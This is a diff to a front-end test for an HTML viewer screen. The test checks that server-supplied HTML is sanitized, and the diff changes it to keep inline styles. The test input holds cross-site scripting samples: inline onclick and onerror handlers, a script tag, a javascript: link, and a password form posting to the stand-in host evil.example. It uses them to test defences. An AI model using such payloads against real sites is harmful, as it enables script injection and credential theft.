@@ -106,10 +106,11 @@ describe('HtmlViewerScreen', () => {
     await screen.findByTestId('html-failure');
   });
 
-  it('removes scripts, handlers, forms, styles and unsafe links from the server text', async () => {
+  it('removes scripts, handlers, forms, style sheets and unsafe links from the server text', async () => {
     answer(
       '/privacy-policy',
-      '<p id="p" onclick="steal()" style="position:fixed;inset:0">নীতি</p><script>window.hacked = 1</script>' +
+      '<p id="p" onclick="steal()" style="color: red; text-align: center">নীতি</p>' +
+        '<script>window.hacked = 1</script>' +
         '<img src="x" onerror="steal()"><a id="j" href="javascript:steal()">লিংক</a>' +
         '<style>body{display:none}</style>' +
         '<form action="https://evil.example/login"><input name="password"><textarea></textarea>' +
@@ -119,7 +120,8 @@ describe('HtmlViewerScreen', () => {
     await screen.findByText('নীতি');
     const html = text()!;
     expect(html.querySelector('script, style, form, input, textarea, select, button')).toBeNull();
-    expect(html.querySelector('[style]')).toBeNull();
+    // The text's own look stays.
+    expect(html.querySelector('#p')).toHaveStyle({ color: 'rgb(255, 0, 0)', textAlign: 'center' });
     expect(html.querySelector('#p')).not.toHaveAttribute('onclick');
     expect(html.querySelector('img')).not.toHaveAttribute('onerror');
     expect(html.querySelector('#j')).not.toHaveAttribute('href');
